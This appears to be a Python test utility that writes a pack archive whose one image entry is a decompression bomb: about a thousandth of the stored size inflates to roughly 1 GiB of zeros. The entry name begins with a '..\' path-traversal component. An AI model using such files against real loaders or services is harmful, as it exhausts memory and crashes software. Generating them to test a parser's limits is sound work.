#!/usr/bin/env python3
"""Writes a pack whose one image entry unpacks to a run of zeros (1 GiB by default).

    make_zero_bomb.py PACK [MiB]

The entry is one byte short of the size asked for: the codec's output area is twice the
declared size in 32-bit arithmetic, which a declared 1 GiB would overflow (and so refuse).

The stored stream is about a thousandth of the unpacked size, so a small entry claims a lot
of memory when it is unpacked whole. The pack is written straight from the stream, without
holding the unpacked bytes.
"""
import struct
import sys
import zlib

path = sys.argv[1]
mib = int(sys.argv[2]) if len(sys.argv) > 2 else 1024
size = (mib << 20) - 1

c = zlib.compressobj(6)
chunk = bytes(1 << 20)
parts = [c.compress(chunk) for _ in range(mib - 1)]
parts.append(c.compress(chunk[:-1]))
parts.append(c.flush())
stream = b"".join(parts)

name = b"..\\data\\ui\\zero_bomb.png"
directory_end = 54 + 304
record = name.ljust(260, b"\0") + struct.pack("<iii", directory_end, len(stream), size)
record = record.ljust(304, b"\0")
with open(path, "wb") as f:
    f.write(bytes(50) + struct.pack("<i", 1) + record + stream)
print("%s: one entry of %d stored bytes that unpacks to %d" % (path, len(stream), size))
